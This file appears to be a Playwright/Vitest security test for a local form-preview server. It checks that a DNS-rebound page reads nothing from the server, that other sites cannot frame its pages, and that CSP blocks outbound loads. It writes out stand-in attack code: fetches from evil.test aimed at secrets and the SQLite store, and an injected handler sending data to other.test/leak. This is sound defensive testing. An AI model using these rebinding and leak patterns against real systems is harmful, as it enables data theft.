// The preview host against pages of other sites, in Chromium: a site whose name has been made to
// resolve to this machine (DNS rebinding) reads nothing from any route; no other site frames the
// shell or a form page; a form page sends nothing to, and loads nothing from, another site.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { copyFile, mkdir, mkdtemp, rm } from 'node:fs/promises';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { fileURLToPath } from 'node:url';
import type { Browser, BrowserContextOptions } from 'playwright-core';
import { startServer, type RunningServer } from '../../preview/server.ts';
import { chromiumOrSkip, launchChromium } from './chromium';
import { prepareContext } from './old-web-view';
import { reportPolicyRefusals } from './pages';
import { callBody, pageTokenOf } from '../helpers/page-calls';

const root = fileURLToPath(new URL('../..', import.meta.url));
// The demo page names its option service with this key; the record holds this answer.
const PAGE_SECRET = 'FAKESECRET';
const ANSWER = 'Amina-Khan-rebinding';
const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==', 'base64');

let scratch = '';
let server: RunningServer | undefined;
let browser: Browser | undefined;
let photoPath = '';

/** Another site, served from this machine under the name other.test: its pages, and what reached it. */
let otherSite: { url: string; requests: string[]; close(): Promise<void> } | undefined;

function startOtherSite(pages: Record<string, string>): Promise<NonNullable<typeof otherSite>> {
  const requests: string[] = [];
  const site = http.createServer((req, res) => {
    requests.push(req.url ?? '');
    const page = pages[req.url ?? ''];
    res.writeHead(200, { 'Content-Type': page === undefined ? 'image/png' : 'text/html' });
    res.end(page ?? PNG);
  });
  return new Promise((resolve) => {
    site.listen(0, '127.0.0.1', () => {
      resolve({
        url: `http://other.test:${(site.address() as AddressInfo).port}`,
        requests,
        close: () => new Promise((closed) => { site.closeAllConnections(); site.close(() => closed()); }),
      });
    });
  });
}

beforeAll(async () => {
  const executablePath = chromiumOrSkip();
  if (!executablePath) return;
  // The forms folder with the device's data folder inside it, as `vardelle preview .` has it.
  scratch = await mkdtemp(path.join(tmpdir(), 'vardelle-rebinding-'));
  const forms = path.join(scratch, 'forms');
  await mkdir(forms);
  for (const name of ['form_101.html', 'takepicture.png', 'formicon_101.png']) await copyFile(path.join(root, 'HTML', name), path.join(forms, name));
  server = await startServer({ htmlDir: forms, distDir: path.join(root, 'dist'), dataDir: path.join(forms, '.vardelle') });
  const post = (route: string, body: unknown) =>
    fetch(`${server!.url}${route}`, { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify(body) });
  // A record handed over as form 101's own page does it, with the token its page was served with.
  const record = JSON.stringify({ form_id: '101', Head_Name: ANSWER, security_key: '' });
  await fetch(`${server.url}/__host/call`, {
    method: 'POST', headers: { 'Content-Type': 'application/json' },
    body: callBody(await pageTokenOf(server, 'form_101.html'), 'onSubmitClick', [record]),
  });
  photoPath = ((await (await post('/__host/photo', { imageId: 'picselect-field9', formId: '101', mime: 'image/png', data: PNG.toString('base64') })).json()) as { path: string }).path;
  browser = await launchChromium(executablePath, ['--host-resolver-rules=MAP *.test 127.0.0.1']);
});

afterAll(async () => {
  await browser?.close();
  await server?.close();
  await otherSite?.close();
  if (scratch) await rm(scratch, { recursive: true, force: true });
});

async function newContext(options?: BrowserContextOptions) {
  const context = await browser!.newContext(options);
  await prepareContext(context);
  return context;
}

describe('a page of a name that resolves to this machine', () => {
  it('reads nothing from any route of the preview host, and changes nothing', async (ctx) => {
    if (!browser) return ctx.skip();
    const port = server!.port;
    // The other site's own page at its name and the preview's port, as the browser has it once the
    // name resolves to this machine. The server's refusal stands in for that page; its security
    // policy is the server's, not the other site's, so it is set aside.
    const context = await newContext({ bypassCSP: true });
    try {
      const tab = await context.newPage();
      await tab.goto(`http://evil.test:${port}/`);
      const routes: Array<[string, string]> = [
        ['GET', '/'], ['GET', '/form_101.html'], ['GET', '/form_101.html?host=preview'], ['GET', '/form_101.html?bare=1'],
        ['GET', '/takepicture.png'], ['GET', '/vardelle-runtime.js'], ['GET', '/vardelle-runtime.js.map'], ['GET', '/favicon.ico'],
        ['GET', '/__preview/shell.html?page=form_101.html'], ['GET', '/__preview/shell.js'], ['GET', '/__preview/stand-in-host.js'],
        ['GET', '/__preview/check?page=form_101.html'],
        ['GET', '/__host/state'], ['GET', '/__host/defaults'], ['GET', '/__host/record?id=1&decoded=1'], ['GET', '/__host/record?id=1&stored=1'],
        ['GET', '/__host/export?form=101&format=csv'], ['GET', `/__host/photo?path=${photoPath}`], ['GET', `/${photoPath}`],
        ['GET', '/.vardelle/preview.sqlite'], ['GET', '/.vardelle/preview.sqlite-wal'],
        ['POST', '/__host/call'], ['POST', '/__host/settings'],
      ];
      const read = await tab.evaluate(async ({ routes, secrets }) => {
        const found = [];
        for (const [method, route] of routes) {
          const body = method === 'POST' ? JSON.stringify({ op: 'onSubmitClick', args: ['{"form_id":"666"}'], aboutData: 'changed' }) : undefined;
          const answer = await fetch(route, { method, body, headers: body ? { 'Content-Type': 'application/json' } : {} });
          const text = await answer.text();
          found.push([route, answer.status, secrets.filter((secret) => text.indexOf(secret) >= 0)]);
        }
        return found;
      }, { routes, secrets: [PAGE_SECRET, ANSWER, 'IHDR', 'SQLite'] });
      expect(read).toEqual(routes.map(([, route]) => [route, 403, []]));
    } finally {
      await context.close();
    }
    const state = (await (await fetch(`${server!.url}/__host/state`)).json()) as { records: Array<{ formId: string }>; settings: { aboutData: string } };
    expect([state.records.map((r) => r.formId), state.settings.aboutData === 'changed']).toEqual([['101'], false]);
  });
});

describe('pages of another site', () => {
  it('frame neither the shell nor a form page', async (ctx) => {
    if (!browser) return ctx.skip();
    otherSite = await startOtherSite({
      '/frames.html': `<!DOCTYPE html><title>another site</title>
<iframe name="shell" src="${server!.url}/__preview/shell.html?page=form_101.html"></iframe>
<iframe name="form" src="${server!.url}/form_101.html?host=preview"></iframe>`,
    });
    const context = await newContext();
    try {
      const tab = await context.newPage();
      await tab.goto(`${otherSite.url}/frames.html`, { waitUntil: 'load' });
      const shown = [];
      for (const frame of tab.frames().filter((f) => f !== tab.mainFrame())) {
        shown.push([frame.name(), await frame.evaluate(() => document.getElementById('panel') !== null || document.getElementById('form-preview') !== null)]);
      }
      expect(shown.sort()).toEqual([['form', false], ['shell', false]]);
    } finally {
      await context.close();
    }
  });

  it('receive nothing from a form page, which loads nothing of theirs, while its own inline handlers still run', async (ctx) => {
    if (!browser) return ctx.skip();
    otherSite ??= await startOtherSite({});
    const context = await newContext();
    try {
      const tab = await context.newPage();
      const errors: string[] = [];
      await reportPolicyRefusals(context, tab, errors);
      await tab.goto(`${server!.url}/form_101.html?host=preview`);
      const before = otherSite.requests.length;
      // What a page's own script could try with what the worker entered: send it away, or load from elsewhere.
      await tab.evaluate((other) => {
        const button = document.createElement('button');
        button.id = 'leak';
        button.setAttribute('onclick', `document.title = 'handled'; fetch('${other}/leak?answer').catch(function () {});` +
          ` var picture = new Image(); picture.src = '${other}/leak.png?answer';` +
          ` var script = document.createElement('script'); script.src = '${other}/leak.js'; document.head.appendChild(script);`);
        document.body.appendChild(button);
      }, otherSite.url);
      await tab.click('#leak');
      await expect.poll(() => errors.length).toBeGreaterThanOrEqual(3);
      expect(await tab.title()).toBe('handled');
      expect(otherSite.requests.slice(before)).toEqual([]);
      expect(errors.map((line) => line.split(':')[0]).sort()).toEqual([
        'Content security policy refused connect-src', 'Content security policy refused img-src', 'Content security policy refused script-src-elem',
      ]);
    } finally {
      await context.close();
    }
  });
});
